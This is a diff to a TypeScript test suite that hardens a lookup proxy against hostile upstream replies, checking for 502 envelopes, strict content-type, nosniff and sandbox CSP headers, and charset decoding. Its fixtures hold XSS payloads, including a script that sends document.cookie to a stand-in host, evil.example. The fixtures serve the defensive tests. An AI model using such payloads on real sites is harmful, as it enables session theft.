@@ -9,6 +9,17 @@ interface Seen {
   headers: http.IncomingHttpHeaders;
 }
 
+/** What someone on the path to the service might answer instead of its JSON. */
+const hostileReplies: Record<string, { type: string; body: string | Buffer }> = {
+  html: { type: 'text/html; charset=utf-8', body: '<!doctype html><script>fetch("//evil.example/?" + document.cookie)</script>' },
+  jsonp: { type: 'application/javascript', body: 'callback({"status":"0","data":[]})' },
+  script: { type: 'application/json', body: 'alert(document.domain)' },
+  broken: { type: 'application/json', body: '{"status":"0","data":[' },
+  'html-in-json': { type: 'text/html', body: '{"status":"0","data":[{"location":"<img src=x onerror=alert(1)>"}]}' },
+  gbk: { type: 'application/json; charset=GBK', body: Buffer.from([0x7b, 0x22, 0x61, 0x22, 0x3a, 0x22, 0xd6, 0xd0, 0x22, 0x7d]) },
+  'bad-utf8': { type: 'application/json', body: Buffer.from([0x7b, 0x22, 0x61, 0x22, 0x3a, 0x22, 0xff, 0x22, 0x7d]) },
+};
+
 let upstream: http.Server;
 let upstreamUrl: string;
 let seen: Seen[] = [];
@@ -20,6 +31,11 @@ beforeAll(async () => {
     if (req.url?.includes('hang')) return;
     if (req.url?.includes('fail')) {
       res.writeHead(500, { 'content-type': 'text/plain' }).end('upstream broke');
+      return;
+    }
+    const hostile = hostileReplies[new URL(req.url ?? '/', 'http://stub').searchParams.get('query') ?? ''];
+    if (hostile) {
+      res.writeHead(200, { 'content-type': hostile.type }).end(hostile.body);
       return;
     }
     res
@@ -62,7 +78,11 @@ describe('lookup forwarding', () => {
     });
     expect(reply.status).toBe(200);
     expect(JSON.parse(reply.body)).toEqual({ status: '0', data: [{ location: '测试地址' }] });
-    expect(reply.headers['content-type']).toBe('text/html;charset=UTF-8');
+    // The service calls its JSON a page; it goes out as data that no browser renders or runs.
+    expect(reply.headers['content-type']).toBe('application/json; charset=utf-8');
+    expect(reply.headers['x-content-type-options']).toBe('nosniff');
+    expect(reply.headers['content-security-policy']).toBe("sandbox; default-src 'none'");
+    expect(reply.headers['cache-control']).toBe('no-store');
     expect(reply.headers['set-cookie']).toBeUndefined();
     expect(reply.headers['x-upstream']).toBeUndefined();
     expect(seen).toHaveLength(1);
@@ -77,9 +97,34 @@ describe('lookup forwarding', () => {
     expect(seen.map((s) => s.url)).toEqual(['/phonearea.php?number=13800138000']);
   });
 
-  it('passes the service\'s own error status on', async () => {
+  it('answers a service error with a 502 envelope, not the service\'s own body', async () => {
     const reply = await rawRequest('GET', '/lookup/ip/api.php?query=fail');
-    expect([reply.status, reply.body]).toEqual([500, 'upstream broke']);
+    expect(reply.status).toBe(502);
+    expect(reply.headers['content-type']).toBe('application/json; charset=utf-8');
+    expect(JSON.parse(reply.body)).toMatchObject({ code: 502, data: null });
+    expect(reply.body).not.toContain('upstream broke');
+  });
+
+  it.each(['html', 'jsonp', 'script', 'broken', 'bad-utf8'])('answers a %s reply of the service with a 502 envelope that carries none of it', async (query) => {
+    const reply = await rawRequest('GET', `/lookup/ip/api.php?query=${query}`);
+    expect(reply.status).toBe(502);
+    expect(reply.headers['content-type']).toBe('application/json; charset=utf-8');
+    expect(reply.headers['content-security-policy']).toBe("sandbox; default-src 'none'");
+    expect(reply.headers['x-content-type-options']).toBe('nosniff');
+    const envelope = JSON.parse(reply.body) as { code: number; msg: string; data: unknown };
+    expect(envelope).toEqual({ code: 502, msg: '查询服务应答无效', data: null });
+  });
+
+  it('sends JSON again as parsed, so markup inside it stays a JSON string', async () => {
+    const reply = await rawRequest('GET', '/lookup/ip/api.php?query=html-in-json');
+    expect(reply.status).toBe(200);
+    expect(reply.headers['content-type']).toBe('application/json; charset=utf-8');
+    expect(JSON.parse(reply.body)).toEqual({ status: '0', data: [{ location: '<img src=x onerror=alert(1)>' }] });
+  });
+
+  it('decodes the charset the service names and answers in UTF-8', async () => {
+    const reply = await rawRequest('GET', '/lookup/ip/api.php?query=gbk');
+    expect([reply.status, JSON.parse(reply.body)]).toEqual([200, { a: '中' }]);
   });
 
   it.each([
@@ -103,6 +148,7 @@ describe('lookup forwarding', () => {
     try {
       const response = await fetch(`${down.url}/lookup/ip/api.php?query=1.1.1.1`);
       expect(response.status).toBe(502);
+      expect(await response.json()).toMatchObject({ code: 502, data: null });
     } finally {
       await down.close();
     }
